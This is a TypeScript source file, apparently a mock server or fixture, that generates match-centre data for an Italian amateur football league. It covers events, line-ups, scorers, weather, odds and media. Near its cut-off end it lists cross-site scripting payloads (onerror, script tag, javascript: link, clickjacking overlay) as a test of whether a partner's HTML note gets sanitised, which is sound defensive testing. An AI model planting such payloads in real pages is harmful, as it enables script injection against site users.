// The match centre: information, events, formations, scorers, comments, head-to-head,
// media, odds, nearest matches, and what signed-in users add to a match.

import type { ScriptContext, ScriptDef, StoredComment, StoredEvent } from '../context';
import { paramInt, paramText } from '../context';
import { computeScorers, computeStandings, viewMatch } from '../fixtures/derive';
import type { MatchView } from '../fixtures/derive';
import { FIRST_NAMES, SURNAMES } from '../fixtures/names';
import { createRng } from '../fixtures/random';
import type { GroupSeason, MatchSeason, PlayerSeason } from '../fixtures/season';
import { HOUR, MINUTE, formatLongServerDate, formatServerDate, localParts, seasonLabel, seasonStartYear } from '../fixtures/time';
import type { Envelope, Json, JsonObject } from '../records';
import { ok, playerJson, refereeJson, refuse, resultCore, resultJson } from '../records';
import { effectiveFinished, effectiveView, enteredResult, lookupMatchById, managedTeamIds, serverDate, shortName, withMatch } from './common';

/**
 * Shown as the author of generated events and goals, as opposed to entries made by users.
 */
const EDITORIAL_USER = { id: 1, name: 'Redazione' };

/**
 * Seeding with the user id gives the same user the same name on each call. The result is a first
 * name with a number, or first name, dot and surname, where "D'Angelo" turns into "dangelo". The
 * draws depend on their order, so an extra one in between changes the names.
 */
export function commenterName(seed: number, userId: number): string {
  const rng = createRng(seed, 'commenter', userId);
  const first = rng.pick(FIRST_NAMES).toLowerCase();
  return rng.chance(0.5) ? `${first}${rng.int(70, 99)}` : `${first}.${rng.pick(SURNAMES).toLowerCase().replace(/[^a-z]/g, '')}`;
}

/** Match and news comments alike carry their time stamp as "yyyy-MM-dd HH:mm:ss". */
export function commentJson(ctx: ScriptContext, c: StoredComment): JsonObject {
  // Two fields carry the moment of the comment, d in the server's format and t in the long one.
  // The parent id in pi is null unless the comment is a reply.
  return {
    i: c.id,
    pi: c.parentId,
    c: c.text,
    d: formatServerDate(c.at, ctx.timeZone),
    t: formatLongServerDate(c.at, ctx.timeZone),
    ui: c.userId,
    u: c.username,
    im: String(c.userId),
    lv: c.userId % 3 === 0 ? 1 : null,
  };
}

const MATCH_COMMENTS = [
  'Grande partita, complimenti a entrambe le squadre!',
  'Arbitraggio discutibile nel secondo tempo.',
  'Forza ragazzi, avanti così!',
  'Campo in pessime condizioni, difficile giocare.',
  'Il pubblico delle grandi occasioni oggi.',
  'Che gol! Da vedere e rivedere.',
  'Risultato giusto, partita equilibrata.',
  'Peccato per le occasioni sprecate.',
];

/**
 * Builds the comments anew on each request from a generator seeded with the match id. Nothing is
 * stored, so the ids have to come out the same each time for a recorded deletion to keep matching.
 */
function generatedMatchComments(ctx: ScriptContext, v: MatchView): StoredComment[] {
  if (v.state === 0) return [];
  const rng = createRng(ctx.data.seed, 'match-comments', v.match.id);
  const count = v.state === 1 ? 2 : rng.int(0, 6);
  const out: StoredComment[] = [];
  for (let k = 0; k < count; k++) {
    const userId = 2000 + rng.int(1, 300);
    // The first comment cannot be a reply, as there is nothing before it; later ones may answer an
    // earlier entry of this list.
    const parent = k > 0 && rng.chance(0.25) ? (out[rng.int(0, out.length - 1)] as StoredComment) : null;
    // The id is the match id with k as an extra digit, which needs fewer than ten comments: match
    // 4512 gives 45120, 45121 and so on. Times fall 20, 37, 54 minutes after kick-off, held at
    // least a minute before now so that no comment comes from the future.
    out.push({
      id: Number(v.match.id) * 10 + k,
      parentId: parent ? parent.id : null,
      text: rng.pick(MATCH_COMMENTS),
      at: Math.min(ctx.now - MINUTE, v.kickoff + (20 + k * 17) * MINUTE),
      userId,
      username: commenterName(ctx.data.seed, userId),
    });
  }
  return out;
}

function matchComments(ctx: ScriptContext, gs: GroupSeason, match: MatchSeason): StoredComment[] {
  const v = effectiveView(ctx, gs, match);
  const all = [...generatedMatchComments(ctx, v), ...(ctx.state.matchComments.get(match.id) ?? [])];
  // Deleted ids are filtered out here, because a generated comment would otherwise come back with
  // the next request. The newest comment is first, and the higher id wins a tie.
  return all.filter((c) => !ctx.state.deletedComments.has(c.id)).sort((a, b) => b.at - a.at || b.id - a.id);
}

// Events.

function period(gs: GroupSeason, minute: number): { p: number; m: number } {
  // Turns a running minute into a period code and the minute within that half, 2 for the first
  // half and 4 for the second. With 45-minute halves, minute 60 gives p 4 and m 15. The split is
  // at 45 for any category, and a shorter half caps the minute: with halves of 30, minute 80 gives
  // m 30.
  const half = gs.group.category.halfDuration;
  return minute <= 45 ? { p: 2, m: Math.min(minute, half) } : { p: 4, m: Math.min(minute - 45, half) };
}

function eventJson(fields: Partial<Record<string, Json>>): JsonObject {
  // Every event goes out with this same set of keys, null where there is no value. A field not
  // listed here is dropped without notice, so a new one must be added to the list as well.
  const keys = ['i', 'pi', 'c', 'd', 't', 'ui', 'u', 'im', 'lv', 'p', 'm', 'ss', 'it', 'ip1', 'ip2', 'si', 'st', 'et', 'f', 'ci'];
  const out: JsonObject = {};
  for (const k of keys) out[k] = fields[k] ?? null;
  return out;
}

function secondHalf(e: StoredEvent): boolean {
  // The half of a commentary line is a phase code, where 3 and above lie past the first half; for
  // other kinds it is the number of the half. A missing half counts as the first in both cases.
  // The answer places the event in the order of matchEvents.
  return e.eventType === 'comment' ? (e.half ?? 0) >= 3 : (e.half ?? 1) >= 2;
}

/**
 * Merges two sources: a timeline generated from the effective view, and the events users have
 * stored. A stored event replaces a generated one with the same id, deleted ids drop out, and the
 * rest is returned latest first with untimed entries at the end.
 */
function matchEvents(ctx: ScriptContext, gs: GroupSeason, match: MatchSeason): JsonObject[] {
  const v = effectiveView(ctx, gs, match);
  // Each kind has its own range above the match id times 100: 0 for the start, from 1 for goals,
  // from 40 for cards, from 60 for substitutions, 90 and 91 for the ends of the halves. The third
  // goal of match 123 is 12303. The ranges must not overlap, as edits and deletions find events by
  // id.
  const base = Number(match.id) * 100;
  const at = (minute: number): { d: string; t: string } => {
    // Minutes past 45 are moved by a quarter of an hour for the interval, so minute 60 falls 75
    // minutes after kick-off.
    const ms = v.kickoff + (minute + (minute > 45 ? 15 : 0)) * MINUTE;
    return { d: serverDate(ctx, ms), t: String(Math.floor(ms / 1000)) };
  };
  const editorial = { ui: EDITORIAL_USER.id, u: EDITORIAL_USER.name };
  const player = (id: number | null): PlayerSeason | undefined => (id === null ? undefined : gs.playerById(id));
  const timed: Array<{ minute: number; order: number; json: JsonObject }> = [];
  // Generated events exist for a match in play (1) or ended (2). In other states just the stored
  // ones can appear.
  if (v.state === 1 || v.state === 2) {
    // The order value settles events of the same minute. As the sort runs downwards, the start
    // with minute 0 and order 0 ends up below all other timed events.
    timed.push({ minute: 0, order: 0, json: eventJson({ i: base, c: 'Inizio della partita', ...at(0), ...editorial, p: 2, m: 0, et: 'comment' }) });
    // The goal's id depends on its place in v.goals. matchScorers and fixtureScorerIds compute it
    // the same way, so all three have to change together or edits and deletions would hit the
    // wrong goal.
    v.goals.forEach((g, k) => {
      const scorer = player(g.scorerId);
      const assist = player(g.assistId);
      const pm = period(gs, g.minute);
      const et = g.kind === 'own' ? 'owngol' : g.kind === 'penalty' ? 'penalty' : 'gol';
      // The note on an own goal or a penalty takes precedence; the assist is named for the
      // remaining goals, if there was one.
      const info = g.kind === 'own' ? 'Autogol' : g.kind === 'penalty' ? 'Su rigore' : assist ? `Assist di ${shortName(assist)}` : null;
      timed.push({
        minute: g.minute,
        order: 1,
        json: eventJson({ i: base + 1 + k, c: scorer ? shortName(scorer) : null, ...at(g.minute), ...editorial, p: pm.p, m: pm.m, ss: g.seconds, it: g.teamId, ip1: g.scorerId, ip2: g.assistId, si: base + 1 + k, st: g.goalType, et, f: info }),
      });
    });
    // A card repeats its id in ci as a goal does in si, and storedEventJson follows the same
    // convention.
    v.cards.forEach((c, k) => {
      const p = player(c.playerId);
      const pm = period(gs, c.minute);
      timed.push({
        minute: c.minute,
        order: 2,
        json: eventJson({ i: base + 40 + k, c: p ? shortName(p) : null, ...at(c.minute), ...editorial, p: pm.p, m: pm.m, it: c.teamId, ip1: c.playerId, et: c.red ? 'red_card' : 'yellow_card', ci: base + 40 + k }),
      });
    });
    // The player coming in is ip1 and gives the event its name; the one going off is ip2 and is
    // named in the note.
    v.subs.forEach((s, k) => {
      const pin = player(s.inId);
      const pout = player(s.outId);
      const pm = period(gs, s.minute);
      timed.push({
        minute: s.minute,
        order: 3,
        json: eventJson({ i: base + 60 + k, c: pin ? shortName(pin) : null, ...at(s.minute), ...editorial, p: pm.p, m: pm.m, it: s.teamId, ip1: s.inId, ip2: s.outId, et: 'substitution', f: pout ? `Esce ${shortName(pout)}` : null }),
      });
    });
    // Minute 45.5 sorts the end of the half above everything at 45 and below everything at 46. It
    // appears once the view is past minute 45.
    if (v.minute > 45) timed.push({ minute: 45.5, order: 9, json: eventJson({ i: base + 90, c: 'Fine del primo tempo', ...at(45), ...editorial, p: 2, m: 45, et: 'comment' }) });
    // Minute 91 places the final line above the generated events of minute 90.
    if (v.state === 2) timed.push({ minute: 91, order: 9, json: eventJson({ i: base + 91, c: 'Fine della partita', ...at(90), ...editorial, p: 4, m: 45, et: 'comment' }) });
  }
  const stored = ctx.state.matchEvents.get(match.id) ?? [];
  // insertScorer can store a goal under a generated id. Without this set such a goal would be
  // listed twice.
  const replaced = new Set(stored.map((e) => e.id));
  // Stored minutes count within their half, so minute 10 of the second half becomes 55 for
  // sorting. An event without a minute gets -1 as a mark for the untimed part.
  const added = stored.map((e) => ({
    minute: e.minute === null ? -1 : secondHalf(e) ? 45 + e.minute : e.minute,
    order: 5,
    json: storedEventJson(ctx, gs, e),
  }));
  // The deletion filter runs over both sources, since deletedEvents holds generated and stored ids
  // alike.
  const all = [...timed.filter((e) => !replaced.has(e.json.i as number)), ...added].filter((e) => !ctx.state.deletedEvents.has(e.json.i as number));
  // Latest minute first; within one minute the higher order comes first, so a stored event (5)
  // stands above a generated goal (1).
  const withTime = all.filter((e) => e.minute >= 0).sort((a, b) => b.minute - a.minute || b.order - a.order);
  const untimed = all.filter((e) => e.minute < 0);
  return [...withTime, ...untimed].map((e) => e.json);
}

/** A commentary line keeps its phase code; the other kinds turn their half into the period code. */
function periodOfStored(e: StoredEvent, half: number | null): number | null {
  if (e.eventType === 'comment') return half;
  // Without a minute no period is claimed, even if a half was entered.
  if (e.minute === null) return null;
  // Half 1 becomes 2, half 2 becomes 4, and the two extra-time halves 3 and 4 become 8 and 9.
  return half === 2 ? 4 : half === 3 ? 8 : half === 4 ? 9 : 2;
}

function storedEventJson(ctx: ScriptContext, gs: GroupSeason, e: StoredEvent): JsonObject {
  const p = e.playerId === null ? undefined : gs.playerById(e.playerId);
  // A minute entered without a half is taken to be in the first; with neither of them the half
  // stays null.
  const half = e.half ?? (e.minute === null ? null : 1);
  // A text entered with the event takes precedence over the player's name. The minute is sent as
  // stored, because it already counts within its half, and ci is filled for any kind ending in
  // "card".
  return eventJson({
    i: e.id,
    c: e.comment ?? (p ? shortName(p) : null),
    d: serverDate(ctx, e.at),
    t: String(Math.floor(e.at / 1000)),
    ui: e.userId,
    u: ctx.state.profiles.get(e.userId)?.username ?? null,
    p: periodOfStored(e, half),
    m: e.minute,
    ss: e.seconds,
    it: e.teamId,
    ip1: e.playerId,
    ip2: e.assistId,
    si: e.eventType === 'gol' ? e.id : null,
    st: e.goalType,
    et: e.eventType,
    ci: e.eventType.endsWith('card') ? e.id : null,
  });
}

// Formations.

function formations(ctx: ScriptContext, gs: GroupSeason, match: MatchSeason): JsonObject[] {
  const v = effectiveView(ctx, gs, match);
  // With no line-ups at all the list is empty; if one team's is missing, the loop below skips that
  // team and still lists the other.
  if (match.lineups.size === 0) return [];
  const out: JsonObject[] = [];
  for (const teamId of [match.homeId, match.awayId]) {
    const lu = match.lineups.get(teamId);
    const team = gs.teamById(teamId);
    if (!lu || !team) continue;
    // The incoming players of this team's substitutions, used to tell which bench players took
    // part.
    const cameIn = new Set(v.subs.filter((s) => s.teamId === teamId).map((s) => s.inId));
    // Builds the record of one player, or null for an id the season does not know, which the
    // callers leave out.
    const entry = (id: number, regular: boolean, index: number | null): JsonObject | null => {
      const p = gs.playerById(id);
      if (!p) return null;
      // Ratings are held back until the match is final, even where the season already has them.
      const rating = v.final ? match.ratings.get(id) : undefined;
      // For a starter fs tells whether he was taken off, for a bench player whether he came on.
      // Own goals do not count in g.
      return {
        it: teamId,
        ip: id,
        s: p.surname,
        n: p.name,
        j: p.jerseyName,
        r: p.role,
        g: v.goals.filter((g) => g.scorerId === id && g.kind !== 'own').length,
        yc: v.cards.some((c) => c.playerId === id && !c.red),
        rc: v.cards.some((c) => c.playerId === id && c.red),
        t: regular,
        fs: regular ? v.subs.some((s) => s.outId === id) : cameIn.has(id),
        fn: p.number,
        fi: index,
        hi: p.logoVersion > 0,
        plv: p.logoVersion > 0 ? p.logoVersion : null,
        tlv: team.club.logoVersion > 0 ? team.club.logoVersion : null,
        pr: rating === undefined ? null : rating.toFixed(1),
        ic: false,
      };
    };
    // fi is the place in the starting list, counted from 1. It comes from the position in the
    // array, so an unknown player leaves a gap and the others keep their numbers.
    lu.starters.forEach((id, i) => {
      const e = entry(id, true, i + 1);
      if (e) out.push(e);
    });
    for (const id of lu.bench) {
      const e = entry(id, false, null);
      if (e) out.push(e);
    }
    const coach = gs.coaches.find((c) => c.teamId === teamId);
    // The coach closes his team's block as a record of the same shape, marked by ic true and role
    // ALL; fields that only make sense for players are null.
    if (coach) {
      out.push({ it: teamId, ip: coach.id, s: coach.surname, n: coach.name, j: null, r: 'ALL', g: 0, yc: false, rc: false, t: null, fs: null, fn: null, fi: null, hi: coach.logoVersion > 0, plv: coach.logoVersion > 0 ? coach.logoVersion : null, tlv: team.club.logoVersion > 0 ? team.club.logoVersion : null, pr: null, ic: true });
    }
  }
  return out;
}

// Scorers of a match.

function matchScorers(ctx: ScriptContext, gs: GroupSeason, match: MatchSeason): JsonObject[] {
  // Lists one row per goal, not per player, so g is 1 on every row. Generated goals and goals
  // entered by users are merged by id, as in matchEvents.
  const v = effectiveView(ctx, gs, match);
  // The same id scheme as in matchEvents, so a goal has one id in both lists and a deletion
  // removes it from both.
  const base = Number(match.id) * 100;
  const rows = v.goals.map((g, k) => {
    const p = gs.playerById(g.scorerId);
    const a = g.assistId === null ? undefined : gs.playerById(g.assistId);
    const team = gs.teamById(g.teamId);
    return {
      i: base + 1 + k,
      ic: gs.group.id,
      t: team?.name ?? null,
      it: g.teamId,
      ip: g.scorerId,
      s: p?.surname ?? null,
      n: p?.name ?? null,
      g: 1,
      p: g.kind === 'penalty' ? 1 : 0,
      hi: (p?.logoVersion ?? 0) > 0,
      plv: p && p.logoVersion > 0 ? p.logoVersion : null,
      tlv: team && team.club.logoVersion > 0 ? team.club.logoVersion : null,
      ai: g.assistId,
      as: a?.surname ?? null,
      an: a?.name ?? null,
      gt: g.goalType,
      im: match.id,
      // The minute within its half, as the events give it: the app adds the first half's length.
      st: period(gs, g.minute).m,
      ss: g.seconds,
      sh: g.minute <= 45 ? 'first' : 'second',
      um: EDITORIAL_USER.id,
    } satisfies JsonObject;
  });
  // Goals entered by users live among the match events; those of kind 'gol' with a team are picked
  // out here.
  const added = (ctx.state.matchEvents.get(match.id) ?? [])
    .filter((e) => e.eventType === 'gol' && e.teamId !== null)
    .map((e) => {
      const p = e.playerId === null ? undefined : gs.playerById(e.playerId);
      const team = gs.teamById(e.teamId ?? 0);
      // The entered minute already counts within its half and goes out unchanged, unlike the
      // generated rows above. The penalty mark comes from goal type 1, where generated goals use
      // their kind. A missing half is reported as 'first'.
      return {
        i: e.id,
        ic: gs.group.id,
        t: team?.name ?? null,
        it: e.teamId,
        ip: e.playerId,
        s: p?.surname ?? null,
        n: p?.name ?? null,
        g: 1,
        p: e.goalType === 1 ? 1 : 0,
        hi: (p?.logoVersion ?? 0) > 0,
        plv: p && p.logoVersion > 0 ? p.logoVersion : null,
        tlv: team && team.club.logoVersion > 0 ? team.club.logoVersion : null,
        ai: e.assistId,
        as: (e.assistId === null ? undefined : gs.playerById(e.assistId))?.surname ?? null,
        an: (e.assistId === null ? undefined : gs.playerById(e.assistId))?.name ?? null,
        gt: e.goalType,
        im: match.id,
        st: e.minute,
        ss: e.seconds,
        sh: e.half === 2 ? 'second' : e.half === 3 ? 'first-suppl' : e.half === 4 ? 'second-suppl' : 'first',
        um: e.userId,
      } satisfies JsonObject;
    });
  // A stored goal with a generated id takes over from the generated row. It moves to the end of
  // the list, since stored rows follow the generated ones.
  const overridden = new Set(added.map((r) => r.i));
  return [...rows.filter((r) => !overridden.has(r.i)), ...added].filter((r) => !ctx.state.deletedEvents.has(r.i as number));
}

// Information.

const WEATHER: ReadonlyArray<readonly [string, string, string]> = [
  ['800', 'Sereno', '01d'],
  ['801', 'Poco nuvoloso', '02d'],
  ['803', 'Nuvoloso', '04d'],
  ['500', 'Pioggia debole', '10d'],
  ['741', 'Nebbia', '50d'],
];

/**
 * Serves both the open script and the signed-in one. With a null userId the user's own forecast
 * (uf) and vote (mp) stay null; the rest does not depend on the user.
 */
function matchInfo(ctx: ScriptContext, gs: GroupSeason, match: MatchSeason, userId: number | null): JsonObject {
  const v = effectiveView(ctx, gs, match);
  // All invented values come from this one generator, seeded by match. A new draw placed before
  // others shifts every value drawn after it.
  const rng = createRng(ctx.data.seed, 'match-info', match.id);
  const home = gs.teamById(match.homeId);
  const club = home?.club;
  const [wid, wdesc, wicon] = rng.pick(WEATHER);
  const month = localParts(v.kickoff, ctx.timeZone).month;
  // Months from 11 on and up to 3, as localParts numbers them, take temperatures from the range 2
  // to 12; the others take 14 to 30.
  const cold = month >= 11 || month <= 3;
  const p1 = rng.int(25, 60);
  // The draw's upper limit leaves at least 5 percent for the away win, which is whatever remains
  // to 100. A home share of 45 and a draw share of 25 leave 30.
  const px = rng.int(15, 100 - p1 - 5);
  // The first referee gets the role 'ref', the next ones 'ass_1', 'ass_2' and so on. Roles are
  // given before unknown ids are dropped, so an assistant never moves up into the first place.
  const referees = match.refereeIds
    .map((id, i) => {
      const r = ctx.data.refereeById(id);
      return r ? refereeJson(r, i === 0 ? 'ref' : `ass_${i}`) : null;
    })
    .filter((r): r is JsonObject => r !== null);
  // Match id, bar, user id: the scripts that save votes and forecasts build the same key, so the
  // format has to change in all of them at once.
  const key = userId === null ? null : `${match.id}|${userId}`;
  const voted = key ? ctx.state.mvpVotes.get(key) : undefined;
  // Season totals, used for the goals shown with the best player and with the user's choice.
  const goals = new Map(computeScorers(gs).map((s) => [s.playerId, s.goals]));
  let mvp: Json = null;
  if (v.final) {
    // The winner is the highest rating of the match, with the lower id taking a tie. Without
    // ratings, or without a known player, p stays null.
    const best = [...match.ratings.entries()].sort((a, b) => b[1] - a[1] || a[0] - b[0])[0];
    const winner = best ? gs.playerById(best[0]) : undefined;
    mvp = { a: false, t: 'Migliore in campo', d: 'Votato dagli utenti della partita', p: winner ? playerJson(gs, winner, goals.get(winner.id) ?? 0) : null, mp: null };
  } else if (v.state === 1) {
    // While the match is in play the vote is open, under the same condition that AddMatchMVP
    // checks.
    mvp = { a: true, t: 'Vota il migliore in campo', d: 'Il voto resta aperto fino a fine partita', p: null, mp: null };
  }
  // The user's own vote is added to a block that exists already; before the match there is none,
  // and mvp remains null.
  if (mvp && voted !== undefined) {
    const p = gs.playerById(voted);
    mvp = { ...mvp, mp: p ? playerJson(gs, p, goals.get(p.id) ?? 0) : null };
  }
  const kick = localParts(v.kickoff, ctx.timeZone);
  // The ground is the home club's, and its street number follows the same formula as in
  // GetTeamDetails, so both answers agree. Counts and percentages go out as text, and the kick-off
  // time is padded to the form 09:05.
  return {
    w: v.state === 3 ? null : {
      t: String(cold ? rng.int(2, 12) : rng.int(14, 30)),
      wind: String(rng.int(2, 25)),
      wd: 'km/h',
      clouds: String(rng.int(0, 100)),
      cd: '%',
      p: String(rng.int(0, 5)),
      pd: 'mm',
      d: wdesc,
      ic: `${ctx.origin}Web/Images/Weather/${wicon}.png`,
      wi: wid,
    },
    f: {
      tc_1: String(rng.int(10, 400)),
      tc_2: String(rng.int(10, 400)),
      tc_X: String(rng.int(10, 300)),
      f_1: String(p1),
      f_2: String(100 - p1 - px),
      f_X: String(px),
      tot: String(rng.int(20, 900)),
      uf: key ? (ctx.state.forecasts.get(key) ?? null) : null,
    },
    r: referees,
    i: rng.chance(0.3) ? 'Campo in erba sintetica' : null,
    t: `${String(kick.hour).padStart(2, '0')}:${String(kick.minute).padStart(2, '0')}`,
    ms: v.final,
    mf: match.lineups.size > 0,
    ma: v.state === 0,
    s: club
      ? { sc: club.town, sa: `Via dello Sport ${(club.id % 40) + 1}`, sl: club.town, sn: club.stadium, lt: Math.round(club.lat * 1e6) / 1e6, lg: Math.round(club.lon * 1e6) / 1e6, cs: null, p: club.province[0] }
      : null,
    mv: mvp,
    pr: v.final,
  };
}

// Head-to-head.

function headToHead(ctx: ScriptContext, gs: GroupSeason, match: MatchSeason): JsonObject {
  const standings = computeStandings(gs, 'total', true, effectiveFinished(ctx, gs));
  // Gives undefined for a team not in the standings, and the comparison below is then left empty.
  const row = (teamId: number) => standings.find((r) => r.teamId === teamId);
  const h = row(match.homeId);
  const a = row(match.awayId);
  // Compares one figure and names the better side in w: 'ht', 'at' or '' when equal. For
  // higherBetter false the result flips: 10 goals conceded against 14 makes hv > av false, which
  // equals false, so the home team is better.
  const value = (label: string, key: string, hv: number, av: number, higherBetter = true): JsonObject => ({
    l: label,
    k: key,
    ht: hv,
    at: av,
    w: hv === av ? '' : (hv > av) === higherBetter ? 'ht' : 'at',
  });
  // The comparison needs both teams. The goal average is rounded to two decimals, 17 goals in 8
  // matches giving 2.13, and is 0 for a team yet to play, which avoids dividing by zero.
  const values: JsonObject[] = h && a
    ? [
        value('Punti', 'points', h.points, a.points),
        value('Vittorie', 'wins', h.wins, a.wins),
        value('Gol fatti', 'goals_for', h.goalsFor, a.goalsFor),
        value('Gol subiti', 'goals_against', h.goalsAgainst, a.goalsAgainst, false),
        value('Media gol a partita', 'goals_average', h.played ? Math.round((h.goalsFor / h.played) * 100) / 100 : 0, a.played ? Math.round((a.goalsFor / a.played) * 100) / 100 : 0),
      ]
    : [];
  // Sorted once for both teams; topOf then filters this list and keeps its order, so taking the
  // first three gives the best of each team. Equal goals go to the lower player id.
  const scorers = computeScorers(gs)
    .filter((s) => (s.teamId === match.homeId || s.teamId === match.awayId) && s.goals > 0)
    .sort((x, y) => y.goals - x.goals || x.playerId - y.playerId);
  const topOf = (teamId: number) =>
    scorers
      .filter((s) => s.teamId === teamId)
      .slice(0, 3)
      .map((s) => {
        const p = gs.playerById(s.playerId);
        return { it: teamId, ip: s.playerId, s: p?.surname ?? null, n: p?.name ?? null, j: p?.jerseyName ?? null, g: s.goals };
      });
  // Earlier meetings: the other leg of this season, then the last three seasons.
  const history: JsonObject[] = [];
  // Meetings count whichever team was at home. The match being asked about is excluded by its id.
  const meetings = (season: GroupSeason) =>
    season.matches.filter((m) => m.id !== match.id && ((m.homeId === match.homeId && m.awayId === match.awayId) || (m.homeId === match.awayId && m.awayId === match.homeId)));
  const start = seasonStartYear(gs.season) ?? 2025;
  // This season comes first, then the three before it: a start of 2025 adds 2024, 2023 and 2022.
  // Seasons for which groupSeason returns null are skipped.
  const seasons = [gs, ...[1, 2, 3].map((k) => ctx.data.groupSeason(seasonLabel(start - k), gs.group.id, ctx)).filter((s): s is GroupSeason => s !== null)];
  for (const season of seasons) {
    for (const m of meetings(season)) {
      // Meetings of the current season go through effectiveView like the rest of the match centre;
      // those of earlier seasons are viewed straight from the fixtures.
      const v = season === gs ? effectiveView(ctx, gs, m) : viewMatch(m, ctx.now);
      if (!v.final) continue;
      // The season label is that of the meeting, while category and round names are taken from the
      // present group.
      history.push({ ...resultCore(season, v, ctx.timeZone), mtt: null, cn: gs.group.category.name, se: season.season, rn: gs.group.roundName });
    }
  }
  // The last five entries of the standings' form, in the order they stand there; a team without a
  // row contributes nothing.
  const lastOf = (teamId: number) => (row(teamId)?.form ?? []).slice(-5).map(([m, s]) => ({ m, s, it: teamId }));
  return {
    scorers: [...topOf(match.homeId), ...topOf(match.awayId)],
    values,
    history,
    last_matches: [...lastOf(match.homeId), ...lastOf(match.awayId)],
  };
}

// A media id is the match id followed by one digit: 0-3 the fans' photos, 4 a fan's video, 8 and
// 9 the photo and the highlights that the fixture user posts for the team he manages.

function mediaPhoto(ctx: ScriptContext, match: MatchSeason, k: number, userId: number, title: string): JsonObject {
  // The picture's file number counts from 1, the id's last digit from 0: for match 45 and k 0 the
  // id is 450 and the file 45-1.png.
  const url = `${ctx.origin}Web/Images/Media/${match.id}-${k + 1}.png`;
  return { i: Number(match.id) * 10 + k, t: 'image', c: url, ui: userId, th: url, ti: title };
}

function mediaVideo(ctx: ScriptContext, match: MatchSeason, k: number, userId: number, title: string): JsonObject {
  // The match id and the digit k together form the code shared by the video and its preview, such
  // as partita454.
  const code = `partita${match.id}${k}`;
  return { i: Number(match.id) * 10 + k, t: 'video', c: `${ctx.origin}Video/${code}`, ui: userId, th: `${ctx.origin}Web/Images/Videos/${code}.png`, ti: title };
}

function addedMediaJson(ctx: ScriptContext, match: MatchSeason): JsonObject[] {
  return ctx.state.addedMedia
    .filter((x) => x.matchId === match.id)
    .map((x) => {
      // A link is passed on as entered by the user; an uploaded file is addressed by its own id,
      // which comes from nextId and not from the match id.
      const address = x.kind === 'link' ? x.link : `${ctx.origin}uploads/media/${x.id}`;
      // An uploaded video gets a drawn preview; a link to another site has none.
      const thumb = x.kind === 'image' ? address : x.kind === 'video' ? `${ctx.origin}Web/Images/Videos/upload-${x.id}.png` : null;
      // The answer knows two types, so a link is reported as a video.
      return { i: x.id, t: x.kind === 'image' ? 'image' : 'video', c: address, ui: x.userId, th: thumb, ti: x.mediaType };
    });
}

function media(ctx: ScriptContext, gs: GroupSeason, match: MatchSeason): JsonObject[] {
  const v = effectiveView(ctx, gs, match);
  // Before a match starts there is nothing to generate, yet media added by users are still shown.
  if (!v.final && v.state !== 1) return addedMediaJson(ctx, match);
  const rng = createRng(ctx.data.seed, 'media', match.id);
  // With at most four photos k stays between 0 and 3, which keeps digit 4 free for the video.
  const count = rng.int(0, 4);
  const out: JsonObject[] = [];
  for (let k = 0; k < count; k++) {
    out.push(mediaPhoto(ctx, match, k, 2000 + rng.int(1, 300), rng.pick(['Il riscaldamento', 'Le squadre in campo', 'Un momento della partita', 'Esultanza dopo il gol'])));
  }
  if (rng.chance(0.4)) out.push(mediaVideo(ctx, match, 4, 2000 + rng.int(1, 300), rng.pick(['Il gol dalla tribuna', 'I tifosi a fine partita'])));
  const managed = managedTeamIds(ctx);
  // Digits 7 to 9 are added for a final match of a team the user manages. Items 8 and 9 carry his
  // own id, which is what DeleteMatchMedia compares before it removes anything.
  if (v.final && (managed.includes(match.homeId) || managed.includes(match.awayId))) {
    const me = ctx.data.user.userId;
    // A supporter's photo beside the user's own two, so a managed match always has one he may not delete.
    out.push(mediaPhoto(ctx, match, 7, 2301, 'I tifosi in tribuna'));
    out.push(mediaPhoto(ctx, match, 8, me, 'Foto di squadra a fine partita'), mediaVideo(ctx, match, 9, me, 'Gli highlights della partita'));
  }
  // The filter concerns generated items, which would otherwise reappear. Media added by users need
  // none, because deleting them takes them out of the state.
  return [...out.filter((x) => !ctx.state.deletedMedia.has(x.i as number)), ...addedMediaJson(ctx, match)];
}

/** An event or a goal may be changed by a manager of its team or by whoever entered it (the fixture user is no editor). */
function mayChangeEntry(ctx: ScriptContext, teamId: unknown, authorId: unknown): boolean {
  // Both ids come from finished JSON records, hence the unknown types. The typeof test lets an
  // entry without a team fail the manager check, leaving authorship to decide.
  return (typeof teamId === 'number' && managedTeamIds(ctx).includes(teamId)) || authorId === currentUser(ctx).userId;
}

function quotes(ctx: ScriptContext, gs: GroupSeason, match: MatchSeason): JsonObject | null {
  const v = effectiveView(ctx, gs, match);
  // Odds exist for categories with betting and until the match is final; the script turns null
  // into a successful answer with a message.
  if (!gs.group.category.betting || v.final) return null;
  const rng = createRng(ctx.data.seed, 'quotes', match.id);
  const partners = ['Quotabet', 'Scommesse Italia', 'Giocasport'];
  // Odds are drawn in hundredths and written with two decimals, 275 becoming "2.75". The positions
  // in v, ql and bq all follow the order 1, X, 2.
  const rows = partners.map((p, i) => ({
    p,
    l: `${ctx.origin}Web/Images/Partners/${i + 1}.png`,
    v: [rng.int(150, 320) / 100, rng.int(280, 360) / 100, rng.int(180, 450) / 100].map((x) => x.toFixed(2)),
    ql: ['1', 'X', '2'].map((o) => `https://www.example.it/${p.toLowerCase().replace(/ /g, '')}/${match.id}/${o}`),
    pl: `https://www.example.it/${p.toLowerCase().replace(/ /g, '')}`,
    bq: [false, false, false] as boolean[],
  }));
  // Marks the best odds for each outcome, one partner per column. The comparison is strict, so the
  // earlier partner keeps a tie: 2.10, 2.40, 2.40 marks the second. Number() is needed because the
  // odds are text by now.
  for (let c = 0; c < 3; c++) {
    let best = 0;
    rows.forEach((r, i) => {
      if (Number(r.v[c]) > Number(rows[best]?.v[c])) best = i;
    });
    const row = rows[best];
    if (row) row.bq[c] = true;
  }
  // The two notes are declared further down, which works because they are read when quotes runs,
  // after the module has loaded.
  return { h: ['1', 'X', '2'], q: rows, hd: isHostileOddsMatch(match.id) ? HOSTILE_ODDS_NOTE : SAFE_ODDS_NOTE };
}

const SAFE_ODDS_NOTE = '<p>Il gioco è vietato ai minori di 18 anni. Gioca responsabilmente.</p>';

/** A partner's note as a careless or hostile partner might send it: nothing of it may run. */
const HOSTILE_ODDS_NOTE = [
  '<p>Il gioco è vietato ai minori di 18 anni. <a href="https://www.adm.gov.it">Gioca responsabilmente</a>.</p>',
  '<img src=x onerror="window.__oddsPwned=1">',
  '<script>window.__oddsPwned=2</script>',
  '<p style="position:fixed;inset:0;background:red" onclick="window.__oddsPwned=3">Bonus di benvenuto</p>',
  '<a href="javascript:window.__oddsPwned=4">Scopri di più</a>',
